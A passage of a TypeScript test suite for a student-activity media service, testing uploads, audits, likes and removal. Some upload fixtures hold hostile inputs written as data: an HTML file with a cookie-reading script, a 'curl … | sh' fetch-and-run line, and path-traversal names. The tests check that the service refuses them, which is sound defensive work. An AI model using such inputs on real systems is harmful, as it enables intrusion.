    expect((await audit('auditor', true, seen.updateTime)).json()).toMatchObject({ message: '审核通过' });
    expect(await publicIds()).toEqual([E.pending, E.published]);
    // The author swaps the photo once it is approved: the result awaits an audit again, out of public view.
    const swapped = await swap();
    expect(swapped).toMatchObject({ ifShare: true, ifPassShare: null });
    expect(swapped.playImages).not.toEqual(seen.playImages);
    expect(await publicIds()).toEqual([E.published]);
    // An approval of what the auditor saw before does not apply to the swapped photo.
    expect((await audit('auditor', true, seen.updateTime)).statusCode).toBe(409);
    expect(await publicIds()).toEqual([E.published]);
    // The photo the auditor approved is gone with the swap.
    expect((await get('anonymous', mediaUrl(ids.other, MILK, String(seen.playImages[0])))).statusCode).toBe(404);
  });
});

describe('removing results', () => {
  // Names the result, its activity and its user. All three have to fit together: the right id with
  // another activity gives 404, and with another user 403, even when the caller is the author.
  const remove = (who: Who, feedbackID: string, resourceID: string, userID: string) =>
    post(who, '/feedback/remove_feedback_byID', { resourceType: 'feedback', feedbackID, resourceID, userID });

  it('lets the author remove their result with its media', async () => {
    // Both names are read before the removal, because afterwards the record that lists the
    // student's photo no longer exists.
    const [name] = (await resultOf(SALT, ids.student)).playImages;
    const [othersName] = (await resultOf(SALT, ids.other)).playImages;
    const reply = await remove('student', E.published, SALT, ids.student);
    expect(reply.json()).toEqual({ message: '已删除' });
    expect(
      (await get('student', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`)).json(),
    ).toEqual({ feedback: null, count: 0 });
    expect((await get('anonymous', mediaUrl(ids.student, SALT, String(name)))).statusCode).toBe(404);
    // Looks into the store itself. The 404 above would also come from the missing record alone and
    // would not show that the bytes are gone.
    expect(await objectsOf(ids.student, SALT)).toEqual([]);
    // The other student's result for the same activity keeps its files.
    expect((await get('admin', mediaUrl(ids.other, SALT, String(othersName)))).statusCode).toBe(200);
  });

  it('lets an administrator remove anyone’s result', async () => {
    expect((await remove('admin', E.pending, MILK, ids.other)).json()).toEqual({ message: '已删除' });
  });

  // An auditor may read and judge results but not remove them; of the two roles only the
  // administrator can remove somebody else's. After each refusal the published result must still
  // be in the public list.
  it.each([
    ['another user’s result', () => remove('other', E.published, SALT, ids.student), 403],
    ['one’s own result, naming another user', () => remove('student', E.published, SALT, ids.other), 403],
    ['an auditor removing someone’s result', () => remove('auditor', E.published, SALT, ids.student), 403],
    ['without a token', () => remove('anonymous', E.published, SALT, ids.student), 401],
    ['with the wrong activity', () => remove('student', E.published, WATER, ids.student), 404],
    ['an unknown result', () => remove('student', 'ffffffffffffffffffffffff', SALT, ids.student), 404],
  ])('refuses removing %s', async (_case, send, status) => {
    expect((await send()).statusCode).toBe(status);
    expect(feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())).toEqual([
      E.published,
    ]);
  });
});

describe('likes', () => {
  // The user id defaults to that of the caller and is evaluated at each call. 'anonymous' has no
  // id, and the cast hides this from the type checker, so the test without a token passes an id
  // explicitly.
  const like = (who: Who, feedbackId = E.published, userId = ids[who as keyof typeof ids]) =>
    post(who, '/feedback/saveMyFavourite', { feedback_ID: feedbackId, user_ID: userId });
  const unlike = (who: Who, feedbackId = E.published, userId = ids[who as keyof typeof ids]) =>
    post(who, '/feedback/cancelMyFavouriteByItemUserID', { feedback_ID: feedbackId, user_ID: userId });
  // Here the body names no user: the like belongs to whoever the token identifies. ifAdd true
  // gives the like and false takes it back, and the reply carries the resulting rating only.
  const rate = (who: Who | string, ifAdd: boolean, feedbackId = E.published) =>
    post(who, `/feedback/update_feedback_rating/${feedbackId}`, { ifAdd });

  // Two routes act on one like per user. From the seeded rating 2, the first call gives 3; liking
  // twice and rating five more times leave it at 3; unliking gives 2, and taking the like back a
  // second time leaves it at 2. Counting calls instead of users would drift away from these
  // numbers.
  it('counts a user’s like once, whichever of the two calls comes first and however often', async () => {
    expect((await rate('other', true)).json()).toEqual({ rating: 3 });
    expect((await like('other')).json()).toEqual({ message: '点赞成功', rating: 3 });
    expect((await like('other')).json()).toEqual({ message: '点赞成功', rating: 3 });
    for (let i = 0; i < 5; i++) expect((await rate('other', true)).json()).toEqual({ rating: 3 });

    const listing = await get('other', `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&user_id=${ids.other}`);
    expect(listing.json<{ feedbacks: ResultJson[] }>().feedbacks[0]).toMatchObject({ if_favourite: true, rating: 3 });

    expect((await unlike('other')).json()).toEqual({ message: '已取消点赞', rating: 2 });
    expect((await rate('other', false)).json()).toEqual({ rating: 2 });
    // Taking away a like the user never gave changes nothing.
    expect((await rate('student', false)).json()).toEqual({ rating: 2 });
  });

  it.each([
    ['liking without a token', () => like('anonymous', E.published, ids.student), 401],
    ['liking as another user', () => like('student', E.published, ids.other), 403],
    ['unliking as another user', () => unlike('student', E.published, ids.auditor), 403],
    ['rating with a wrong token', () => rate('wrong-token', true), 401],
    ['liking an unpublished result of someone else', () => like('other', E.private), 404],
    ['rating an unpublished result of someone else', () => rate('other', true, E.private), 404],
    ['rating with a number', () => post('other', `/feedback/update_feedback_rating/${E.published}`, { ifAdd: 5 }), 400],
    ['rating an unknown result', () => rate('other', true, 'ffffffffffffffffffffffff'), 404],
  ])('refuses %s', async (_case, send, status) => {
    // Each refusal must also leave the rating at the seeded 2, which catches a request that is
    // answered with an error after it has been counted.
    expect((await send()).statusCode).toBe(status);
    const result = (await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json<{ feedbacks: ResultJson[] }>();
    expect(result.feedbacks[0]?.rating).toBe(2);
  });
});

describe('media uploads', () => {
  // The start of a real format followed by 2048 filler bytes. It is recognised as a video when
  // sent among the photos, but cannot be read as one, so it serves for refusals only; videos that
  // must be accepted come from the fixtures.
  const MP4 = Buffer.concat([MEDIA_SAMPLES.mp4, Buffer.alloc(2048, 1)]);
  const WEBM = Buffer.concat([MEDIA_SAMPLES.webm, Buffer.alloc(2048, 2)]);

  // Stored objects of the student's water result, the target of most uploads in this block.
  // Comparing it with the names in the record shows both objects left behind and objects missing.
  const folder = () => objectsOf(ids.student, WATER);
  // The files differ in name only and hold identical bytes, so distinct stored names cannot come
  // from the content.
  const jpegs = (n: number) => Array.from({ length: n }, (_, i) => ({ filename: `p${i}.jpg`, data: JPEG }));
  const record = async () =>
    (await get('student', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`)).json<{
      feedback: ResultJson;
    }>().feedback;

  /** The student's fields for their unshared water result, with changes. */
  const fields = (kind: 'image' | 'video', change: Record<string, string | undefined> = {}): [string, string][] =>
    uploadForm(kind, {
      resourceID: WATER,
      userID: ids.student,
      feedbackID: E.private,
      ifCompleted: 'true',
      ifShare: 'true',
      description: '我的想法：盐会跳舞',
      ...change,
    });

  it('replaces the photos of a result with randomly named files and asks for a new audit', async () => {
    // A snapshot of the keys outside the result's own prefix. It is compared after the upload,
    // whose file names include one with "../" steps, to show that no client name led to a write or
    // a deletion elsewhere.
    const othersBefore = (await storedKeys(service.media)).filter((key) => !key.startsWith(resultPrefix(ids.student, WATER)));
    // Approved first, so that the ifPassShare of null after the upload proves that new photos
    // cancel an earlier decision. In the seed the result had no approval to lose.
    await post('auditor', '/feedback/update_feedback_completed', { resourceID: WATER, userID: ids.student, ifPassShare: true });
    const reply = await upload('student', 'image', fields('image'), [
      { filename: 'b.jpg_temp.jpg', data: JPEG },
      { filename: '../../../../evil.png', data: PNG },
      { filename: '照片.jpg', data: JPEG },
      { filename: '.hidden.jpg', data: JPEG },
    ]);
    expect(reply.statusCode).toBe(200);
    const doc = reply.json<{ doc: ResultJson }>().doc;
    expect(doc).toMatchObject({
      _id: E.private,
      playImages: ['jpg', 'png', 'jpg', 'jpg'].map((extension) => expect.stringMatching(storedName(extension))),
      playVideos: [],
      thumbnail: [],
      description: ['我的想法：盐会跳舞'],
      ifCompleted: true,
      ifShare: true,
      ifPassShare: null,
      in_activity: { _id: WATER },
    });
    // Four distinct names although three of the photos have the same bytes: a name derived from
    // the content would collapse them into one object.
    expect(new Set(doc.playImages).size).toBe(4);
    // The old photo is gone; nothing was written outside the result's own objects.
    expect(await folder()).toEqual([...doc.playImages].sort());
    const elsewhere = async () => (await storedKeys(service.media)).filter((key) => !key.startsWith(resultPrefix(ids.student, WATER)));
    expect(await elsewhere()).toEqual(othersBefore);
    expect(staged()).toEqual([]);
    const served = await get('student', mediaUrl(ids.student, WATER, String(doc.playImages[2])));
    expect(served.statusCode).toBe(200);
    expect(served.rawPayload.equals(JPEG)).toBe(true);
    // Awaiting a new audit, the result is not public.
    expect(feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())).toEqual([E.published]);
  });

  // Overriding description with undefined makes the form leave the field out, and the result then
  // has an empty list of descriptions; the old text is not kept. Six is the most that one upload
  // may carry, and a seventh picture is refused.
  it('accepts six photos of one name, each stored under its own', async () => {
    const six = Array.from({ length: 6 }, () => ({ filename: 'same.jpg', data: JPEG }));
    const reply = await upload('student', 'image', fields('image', { description: undefined }), six);
    const doc = reply.json<{ doc: ResultJson }>().doc;
    expect(doc).toMatchObject({ playImages: Array.from({ length: 6 }, () => expect.stringMatching(storedName('jpg'))), description: [] });
    expect(new Set(doc.playImages).size).toBe(6);
    expect(await folder()).toEqual([...doc.playImages].sort());
  });

  // The columns are the fixture that supplies the bytes, the file name the client claims, and the
  // extension expected in the store. The WebM file sent as clip.mp4 must end up as .webm: the
  // format is taken from the content and not from the name.
  it.each([
    ['an MP4 video', 'loci.mp4', 'clip.mp4', 'mp4'],
    ['a WebM video named .mp4', 'tags.webm', 'clip.mp4', 'webm'],
    ['a QuickTime video', 'xyz.mov', 'VID_20240712_161020.MOV', 'mov'],
    ['an HEVC video from a phone', 'hevc.mov', 'IMG_0042.MOV', 'mov'],
  ])('sets the video of a result from %s, without its metadata, with a preview picture, and empties its photos', async (_case, fixture, filename, extension) => {
    const data = videoFixture(fixture);
    const reply = await upload('student', 'video', fields('video', { ifShare: 'false' }), [{ filename, data }]);
    expect(reply.statusCode).toBe(200);
    const doc = reply.json<{ doc: ResultJson }>().doc;
    expect(doc).toMatchObject({
      playVideos: [expect.stringMatching(storedName(extension))],
      playImages: [],
      thumbnail: [expect.stringMatching(storedName('jpg'))],
      ifShare: false,
      ifCompleted: true,
    });
    // Video and preview must be the only objects left, so the photo the result had before is
    // removed from the store as well as from the record.
    expect(await folder()).toEqual([...doc.playVideos, ...doc.thumbnail].sort());
    expect(staged()).toEqual([]);
    const video = await get('student', mediaUrl(ids.student, WATER, String(doc.playVideos[0])));
    expect([video.statusCode, video.headers['content-type']]).toEqual([200, extension === 'mov' ? 'video/quicktime' : `video/${extension}`]);
    // Searches the video as it is served for the metadata the fixture was made with, such as a
    // recording place. Checking the delivered bytes covers everything a viewer could read from the
    // file.
    expect(tracesIn(video.rawPayload)).toEqual([]);
    const preview = await get('student', mediaUrl(ids.student, WATER, String(doc.thumbnail[0])));
    // The first three bytes ff d8 ff open a JPEG, so the preview is checked to be a picture in
    // fact and not by its content type alone.
    expect([preview.statusCode, preview.headers['content-type'], preview.rawPayload.subarray(0, 3).toString('hex')]).toEqual([200, 'image/jpeg', 'ffd8ff']);
  });

  it('replaces a video and its preview by photos, and photos by a video and its preview', async () => {
    const video = async () => (await upload('student', 'video', fields('video'), [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }])).json<{ doc: ResultJson }>().doc;
    const first = await video();
    const photos = (await upload('student', 'image', fields('image'), jpegs(2))).json<{ doc: ResultJson }>().doc;
    expect([photos.playVideos, photos.thumbnail]).toEqual([[], []]);
    expect(await folder()).toEqual([...photos.playImages].sort());
    const second = await video();
    expect(second.playImages).toEqual([]);
    // The same video is uploaded twice, and the second pair of names must share none with the
    // first. Media of published results may be cached as immutable, so a name must never come to
    // stand for other bytes.
    expect([...second.playVideos, ...second.thumbnail].some((name) => mediaOf(first).includes(name))).toBe(false);
    expect(await folder()).toEqual([...second.playVideos, ...second.thumbnail].sort());
  });

  // Covers the usual way of a new result: the empty record is created first and its id goes into
  // the form. The record starts with ifCompleted false, and the upload's field turns it to true.
  it('completes a new, empty result with its first upload', async () => {
    const created = await post('student', '/feedback/post_feedback/resource_user_id', {
      resourceType: 'activity',
      resourceID: MILK,
      userID: ids.student,
    });
    const id = created.json<{ id: string }>().id;
    const reply = await upload('student', 'image', fields('image', { resourceID: MILK, feedbackID: id }), [
      { filename: 'milk.jpg', data: JPEG },
    ]);
    const doc = reply.json<{ doc: ResultJson }>().doc;
    expect(doc).toMatchObject({ _id: id, ifCompleted: true, playImages: [expect.stringMatching(storedName('jpg'))] });
    expect(await objectsOf(ids.student, MILK)).toEqual(doc.playImages);
  });

  // Named .jpg in the refusals below, so only a check of the bytes can tell it from a photo.
  // Stored and served as a page, its script would run in the reader's browser.
  const HTML = Buffer.from('<!DOCTYPE html><html><body><script>alert(document.cookie)</script></body></html>');
  const SCRIPT = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');

  // Form changes are resolved when the test runs (the ids are known only then): "OTHER" stands for
  // the other student's id.
  it.each([
    ['an upload without a token', 'anonymous', 'image', {}, jpegs(1), 401, '请先登录'],
    ['an upload with a wrong token', 'no-such-token', 'image', {}, jpegs(1), 401, '请先登录'],
    ['a form naming another user', 'student', 'image', { userID: 'OTHER' }, jpegs(1), 403, '没有权限执行此操作'],
    ['another user’s result', 'student', 'image', { feedbackID: E.pending, resourceID: MILK }, jpegs(1), 403, '没有权限执行此操作'],
    ['another user’s result, naming oneself', 'other', 'image', { userID: 'OTHER' }, jpegs(1), 403, '没有权限执行此操作'],
    ['the result of another activity', 'student', 'image', { resourceID: SALT }, jpegs(1), 400, '作品与活动不符'],
    ['a form without feedbackID', 'student', 'image', { feedbackID: undefined }, jpegs(1), 400, '上传表单内容不正确'],
    ['a malformed resourceID', 'student', 'image', { resourceID: '../../etc' }, jpegs(1), 400, '上传表单内容不正确'],
    ['a form with ifShare "yes"', 'student', 'image', { ifShare: 'yes' }, jpegs(1), 400, '上传表单内容不正确'],
    ['an uploadID that names a path', 'student', 'image', { uploadID: '../../upload-1' }, jpegs(1), 400, '上传表单内容不正确'],
    ['an uploadID too short to tell uploads apart', 'student', 'image', { uploadID: 'abc' }, jpegs(1), 400, '上传表单内容不正确'],
    ['a seventh picture', 'student', 'image', {}, jpegs(7), 400, '最多只能上传6张图片'],
    ['an HTML page named .jpg', 'student', 'image', {}, [{ filename: 'x.jpg', data: HTML }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
    ['a script named .jpg', 'student', 'image', {}, [{ filename: 'run.jpg', data: SCRIPT }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
    ['a good photo followed by an HTML page', 'student', 'image', {}, [...jpegs(1), { filename: 'y.jpg', data: HTML }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
    ['a video among the photos', 'student', 'image', {}, [{ filename: 'v.mp4', data: MP4 }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
    ['a photo as the video', 'student', 'video', {}, jpegs(1), 400, '只能上传MP4、MOV或WebM格式的视频'],
    ['two videos', 'student', 'video', {}, [{ filename: 'a.mp4', data: MP4 }, { filename: 'b.mp4', data: MP4 }], 400, '只能上传一个视频'],
    ['an MP4 header before junk', 'student', 'video', {}, [{ filename: 'v.mp4', data: MP4 }], 400, '视频文件不完整或已损坏'],
    ['a WebM header before junk', 'student', 'video', {}, [{ filename: 'v.webm', data: WEBM }], 400, '只能上传MP4、MOV或WebM格式的视频'],
    ['H.264 in Matroska', 'student', 'video', {}, [{ filename: 'v.webm', data: videoFixture('matroska.mkv') }], 400, '只能上传MP4、MOV或WebM格式的视频'],
    ['a video of 40 s', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('too_long.mp4') }], 400, '视频不能超过30秒'],
    ['a video of two pictures', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('two_videos.mp4') }], 400, '视频必须有且只有一个画面'],
    ['sound without a picture', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('audio_only.mp4') }], 400, '视频必须有且只有一个画面'],
    ['MPEG-4 Part 2 video', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('mpeg4.mp4') }], 400, '只能上传H.264、HEVC、VP8、VP9或AV1编码的视频'],
    ['an upload without files', 'student', 'image', {}, [], 400, '请至少选择一张图片'],
    ['a photo over 10 MB', 'student', 'image', {}, [{ filename: 'big.jpg', data: Buffer.concat([JPEG, Buffer.alloc(10 * 1024 * 1024)]) }], 413, '每张图片不能超过10MB'],
  ] as const)('refuses %s and leaves the result and its folder as they were', async (_case, who, kind, change, files, status, message) => {
    // Replaces the marker "OTHER" by the real id. Object.entries keeps members whose value is
    // undefined, so a field that a row wants left out stays undefined here and is dropped when the
    // form is built.
    const resolved = Object.fromEntries(
      Object.entries(change).map(([name, value]) => [name, value === 'OTHER' ? ids.other : value]),
    ) as Record<string, string | undefined>;
    // Record and stored names are taken before the request, and both must be identical afterwards.
    // For the row with a good photo followed by an HTML page this shows that a refused upload
    // takes none of its files, not even the acceptable ones.
    const before = await record();
    const beforeFiles = await folder();
    // The spread makes a mutable copy, since the rows are readonly through "as const".
    const reply = await upload(who, kind, fields(kind, resolved), [...files]);
    expect(reply.statusCode).toBe(status);
    expect(reply.json()).toEqual({ message });
    expect(await record()).toEqual(before);
    expect(await folder()).toEqual(beforeFiles);
    // Some rows name the other student as the user together with the water activity, where that
    // student has no result. Nothing may be stored under that folder either.
    expect(await objectsOf(ids.other, WATER)).toEqual([]);
    expect(staged()).toEqual([]);
  });

  it('refuses a JSON body with 415', async () => {
    const reply = await post('student', '/feedback/post_feedback_image_file', { resourceID: WATER });
    expect(reply.statusCode).toBe(415);
    expect(reply.json()).toEqual({ message: '不支持的请求数据类型' });
  });

  it('keeps the earlier upload when a later one fails', async () => {
    // Gives the result a known single photo, so the failing upload has something to lose. With one
    // object the stored list can be compared with the record without sorting.
    await upload('student', 'image', fields('image'), [{ filename: 'first.jpg', data: JPEG }]);
    const before = await record();
    const reply = await upload('student', 'image', fields('image'), [
      { filename: 'second.jpg', data: JPEG },
      { filename: 'third.jpg', data: HTML },
    ]);
    expect(reply.statusCode).toBe(400);
    expect(await record()).toEqual(before);
    expect(await folder()).toEqual(before.playImages);
  });

  it.each([
    ['the media store refuses the second photo', 'put'],
    ['the record cannot be changed', 'record'],
  ] as const)('keeps the result and its stored media as they were, and no object of the upload, when %s', async (_case, failing) => {
    const before = await record();
    const objectsBefore = await folder();
    // The originals are kept because the service object is shared by the tests after this one.
    // They are put back in a finally block, so that a failing expectation does not leave the
    // broken methods in place.
    const put = service.media.put;
    const updateMedia = service.store.feedbacks.updateMedia;
    let puts = 0;
    if (failing === 'put') {
      service.media.put = async (...args) => {
        // Counts before comparing, so the first photo is stored and the second throws. At that
        // moment one object of the failed upload already exists, and the service has to delete it
        // again.
        if (++puts === 2) throw new Error('the store is full');
        // The method was taken off its object, so it must be called with the store as its "this".
        return put.apply(service.media, args);
      };
    } else {
      service.store.feedbacks.updateMedia = async () => {
        throw new Error('the database went away');
      };
    }
    try {
      const reply = await upload('student', 'image', fields('image'), jpegs(3));
      expect(reply.statusCode).toBe(500);
    } finally {
      service.media.put = put;
      service.store.feedbacks.updateMedia = updateMedia;
    }
    // The old photos must be intact in all three places: listed in the record, present in the
    // store and served with 200. Replacing media therefore must not delete the old objects before
    // the new state is in place.
    expect(await record()).toEqual(before);
    expect(await folder()).toEqual(objectsBefore);
    for (const name of before.playImages) expect((await get('student', mediaUrl(ids.student, WATER, name))).statusCode).toBe(200);
    expect(staged()).toEqual([]);
  });

  it('stores a photo without where it was taken, the picture itself byte for byte', async () => {
    const reply = await upload('student', 'image', fields('image'), [{ filename: 'IMG_20240712_161020.jpg', data: jpegWithLocation(JPEG, 6) }]);
    expect(reply.statusCode).toBe(200);
    // Read directly from the store, so the check covers the bytes that are kept and not only those
    // that are sent out.
    const stored = await storedObject(service.media, ids.student, WATER, String(reply.json<{ doc: ResultJson }>().doc.playImages[0]));
    expect(LOCATION_TRACES.filter((trace) => stored.includes(trace))).toEqual([]);
    // The start, then one EXIF segment holding the orientation only, then the picture's own segments to its end.
    const picture = JPEG.subarray(2);
    expect(stored.subarray(0, 2).equals(JPEG.subarray(0, 2))).toBe(true);
    expect(stored.subarray(stored.length - picture.length).equals(picture)).toBe(true);
    // What lies between the two start bytes and the picture's own segments, that is, whatever the
    // service put in. The checks below require it to be exactly one segment.
    const exif = stored.subarray(2, stored.length - picture.length);
    // The bytes ff e1 mark the segment that carries EXIF data. Its length field counts itself and
    // the content but not the two marker bytes, so adding 2 must give the whole inserted stretch;
    // a second segment behind it would break the equality.
    expect([exif[0], exif[1], exif.readUInt16BE(2) + 2]).toEqual([0xff, 0xe1, exif.length]);
    expect(exif.subarray(4, 10).toString('latin1')).toBe('Exif\0\0');
    // Skips 4 bytes of marker and length and 6 bytes of the "Exif" signature. Offsets inside the
    // EXIF data count from this point.
    const tiff = exif.subarray(10);
    // EXIF data may be written in either byte order, named by its first two characters: "II" for
    // little-endian, otherwise big-endian. Reading both keeps the test independent of the order
    // the service writes.
    const read16 = (at: number) => (tiff.toString('latin1', 0, 2) === 'II' ? tiff.readUInt16LE(at) : tiff.readUInt16BE(at));
    const ifd0 = tiff.toString('latin1', 0, 2) === 'II' ? tiff.readUInt32LE(4) : tiff.readUInt32BE(4);
    // The directory starts with a two-byte count of entries, here 1. The entry follows at +2 with
    // its tag, 0x0112 for orientation; two bytes of type and four of count come next, so the value
    // stands at +10. It must still be 6, or the photo would be shown turned the wrong way.
    expect([read16(ifd0), read16(ifd0 + 2), read16(ifd0 + 10)]).toEqual([1, 0x0112, 6]);
  });

  it('refuses a photo it cannot read to the end, keeping the result as it was', async () => {
    const before = await record();
    // Both files begin correctly, so a look at the first bytes would accept them. The JPEG is cut
    // after 40 bytes; the PNG loses its last 20, more than the 12 bytes of its closing chunk. The
    // PNG also travels under a .jpg name, which does not change the answer.
    for (const data of [JPEG.subarray(0, 40), PNG.subarray(0, PNG.length - 20)]) {
      const reply = await upload('student', 'image', fields('image'), [{ filename: 'cut.jpg', data }]);
      expect(reply.statusCode).toBe(400);
      expect(reply.json()).toEqual({ message: '图片文件不完整或已损坏' });
    }
    expect(await record()).toEqual(before);
    expect(await folder()).toEqual(before.playImages);
    expect(staged()).toEqual([]);
  });

  describe('sent again with its uploadID (the reply of the first was lost)', () => {
    // An identifier the client chooses for one upload and repeats when it sends that upload again.
    // Other tests here use plain words with digits, so it need not have this form, but 'abc' is
    // refused as too short.
    const ID = '2f0d6c1e-7b4a-4c1f-9a57-0c3e5f1d2b8a';
    const photos = (n: number, id = ID) => upload('student', 'image', fields('image', { uploadID: id }), jpegs(n));
    const video = (id = ID) => upload('student', 'video', fields('video', { uploadID: id }), [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }]);

    it.each([
      ['photos', () => photos(3), () => photos(1)],
      ['a video', () => video(), () => photos(2)],
    ])('%s: answered with the result as stored the first time, nothing stored again, whatever the repeat carries', async (_case, first, again) => {
      // The repeat carries something else on purpose: one photo instead of three, or photos
      // instead of a video. The answer must still be the result of the first upload, which shows
      // that the identifier decides and the repeated content is ignored.
      const stored = (await first()).json<{ doc: ResultJson }>().doc;
      const files = await folder();
      const repeat = await again();
      expect(repeat.statusCode).toBe(200);
      expect(repeat.json()).toEqual({ message: '上传成功', doc: stored });
      expect(await record()).toEqual(stored);
      expect(await folder()).toEqual(files);
      expect(staged()).toEqual([]);
    });

    it('is stored once however many copies arrive at once', async () => {
      // Six requests run side by side, which the raised limit of 20 uploads per user allows. All
      // must succeed with one common updateTime and the same names. Had two copies both found the
      // identifier unused and stored their photos, the times would differ.
      const replies = await Promise.all(Array.from({ length: 6 }, () => photos(2)));
      expect(replies.map((reply) => reply.statusCode)).toEqual(replies.map(() => 200));
      const docs = replies.map((reply) => reply.json<{ doc: ResultJson }>().doc);
      expect(new Set(docs.map((doc) => doc.updateTime)).size).toBe(1);
      expect(docs.map((doc) => doc.playImages)).toEqual(docs.map(() => docs[0]?.playImages));
      expect(await folder()).toEqual([...(docs[0]?.playImages ?? [])].sort());
    });

    // The service must remember more than the latest identifier. The repeated first upload is
    // recognised and answered with the current state, the later upload's two photos, instead of
    // storing its single photo over them.
    it('an earlier upload stays known after a later one, and its repeat does not undo the later one', async () => {
      await photos(1, 'first-upload-0001');
      const later = (await photos(2, 'later-upload-0002')).json<{ doc: ResultJson }>().doc;
      const repeat = await photos(1, 'first-upload-0001');
      expect(repeat.json<{ doc: ResultJson }>().doc).toEqual(later);
      expect(await record()).toEqual(later);
    });

    it('a new identifier, or none, is a new upload; an identifier is known to its own result only', async () => {
      const first = (await photos(1)).json<{ doc: ResultJson }>().doc;
      const fresh = (await photos(1, 'another-upload-01')).json<{ doc: ResultJson }>().doc;
      const plain = (await upload('student', 'image', fields('image'), jpegs(1))).json<{ doc: ResultJson }>().doc;
      // Three uploads with the same photo give three different times, so each was really stored.
      // Neither equal content nor a missing identifier makes an upload count as a repeat.
      expect(new Set([first.updateTime, fresh.updateTime, plain.updateTime]).size).toBe(3);
      // The same identifier with the student's salt result, which has not taken it.
      const other = await upload('student', 'image', fields('image', { resourceID: SALT, feedbackID: E.published, uploadID: ID }), jpegs(2));
      expect(other.json<{ doc: ResultJson }>().doc).toMatchObject({ _id: E.published, playImages: [expect.any(String), expect.any(String)] });
    });
  });

  // Each round sends 20 uploads at once: those with i of 4, 9, 14 and 19 are videos, the other 16
  // carry one to three photos. Whichever finishes last wins, but the store must then hold exactly
  // what the record lists, with the objects of the other 19 gone. Three rounds give a wrong
  // interleaving more chances to show.
  it('leaves exactly the files its record lists after many uploads to one result at once', async () => {
    for (let round = 0; round < 3; round++) {
      const replies = await Promise.all(
        Array.from({ length: 20 }, (_, i) =>
          i % 5 === 4
            ? upload('student', 'video', fields('video'), [{ filename: `v${i}.mp4`, data: videoFixture('loci.mp4') }])
            : upload('student', 'image', fields('image'), jpegs(1 + (i % 3))),
        ),
      );
      expect(replies.map((reply) => reply.statusCode)).toEqual(replies.map(() => 200));
      const result = await record();
      // Guards the comparison below, which would also hold if both the record and the store were
      // empty.
      expect(mediaOf(result).length).toBeGreaterThan(0);
      expect(await folder()).toEqual(mediaOf(result).sort());
      expect(staged()).toEqual([]);
    }
  });
});

describe('video uploads where the service has no ffmpeg', () => {
  it('are refused with 503 and a message, storing nothing, while photos are taken as ever', async () => {
    // The folder is new and empty, so the ffmpeg path inside it points to a file that does not
    // exist, whatever is installed on the machine.
    const dir = mkdtempSync(join(tmpdir(), 'feedback-no-ffmpeg-'));
    const bare = await buildTestApp({ contentDir: TEST_CONTENT_DIR, app: { videoTools: { ffmpegPath: join(dir, 'ffmpeg') } } });
    try {
      // A separate application with its own users and store, so the shared tokens, ids and helpers
      // do not apply; the requests below are built by hand around its own token.
      const token = await signIn(bare.app, bare.salt, PHONES.student);
      const studentId = await userIdOf(bare.app, bare.salt, PHONES.student);
      const form = (kind: 'image' | 'video') =>
        uploadForm(kind, { resourceID: WATER, userID: studentId, feedbackID: E.private, ifCompleted: 'true', ifShare: 'false' });
      const send = (kind: 'image' | 'video', files: MultipartFile[]) => {
        const { payload, headers } = multipartBody(form(kind), files);
        return bare.app.inject({ method: 'POST', url: `/feedback/post_feedback_${kind}_file`, payload, headers: { ...headers, authorization: `Bearer ${token}` } });
      };
      const objects = () => storedNames(bare.media, studentId, WATER);
      const before = await objects();
      const refused = await send('video', [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }]);
      expect([refused.statusCode, refused.json()]).toEqual([503, { message: '服务器暂时无法处理视频，请稍后再试' }]);
      expect(await objects()).toEqual(before);
      expect(stagedFiles(bare.stagingDir)).toEqual([]);
      // Sent after the refused video and to the same service: a missing ffmpeg affects videos
      // only, and the refusal has not blocked later uploads.
      expect((await send('image', [{ filename: 'p.jpg', data: JPEG }])).statusCode).toBe(200);
    } finally {
      // In a finally block, so that the application and the temporary folder go away even when an
      // expectation fails.
      await bare.app.close();
      rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe('media files', () => {
  // 16 random bytes give 32 hexadecimal digits, the same form as a stored name. A refusal of such
  // a name therefore comes from the records and not from its shape.
  const randomName = (extension: string) => `${randomBytes(16).toString('hex')}.${extension}`;

  it('are served by the names records list, and no other object of the media store is', async () => {
    const form = uploadForm('image', { resourceID: WATER, userID: ids.student, feedbackID: E.private, ifCompleted: 'true', ifShare: 'false' });
    const reply = await upload('student', 'image', form, [{ filename: 'IMG_20240712_161020.jpg', data: JPEG }]);
    const name = String(reply.json<{ doc: ResultJson }>().doc.playImages[0]);
    expect(name).toMatch(STORED_NAME);
    expect(name).not.toContain('IMG');
    expect((await get('student', mediaUrl(ids.student, WATER, name))).rawPayload.equals(JPEG)).toBe(true);

    // Objects of the result that no record lists: under the camera's name, and under a random one.
    const planted = randomName('jpg');
    await plant(ids.student, WATER, 'IMG_20240712_161020.jpg', JPEG);
    await plant(ids.student, WATER, planted, JPEG);
    // Puts a name that is listed for the student into the other student's folder. The object
    // exists and the name is in use, so the 404 shows that user, activity and name are looked up
    // together.
    await plant(ids.other, WATER, name, JPEG);
    const [seeded] = (await resultOf(SALT, ids.student)).playImages;
    const refused = [
      ['the camera’s name', mediaUrl(ids.student, WATER, 'IMG_20240712_161020.jpg')],
      ['a random guess', mediaUrl(ids.student, WATER, randomName('jpg'))],
      ['a file no record lists', mediaUrl(ids.student, WATER, planted)],
      ['a listed name in another user’s folder', mediaUrl(ids.other, WATER, name)],
      ['a listed name of another result', mediaUrl(ids.student, WATER, String(seeded))],
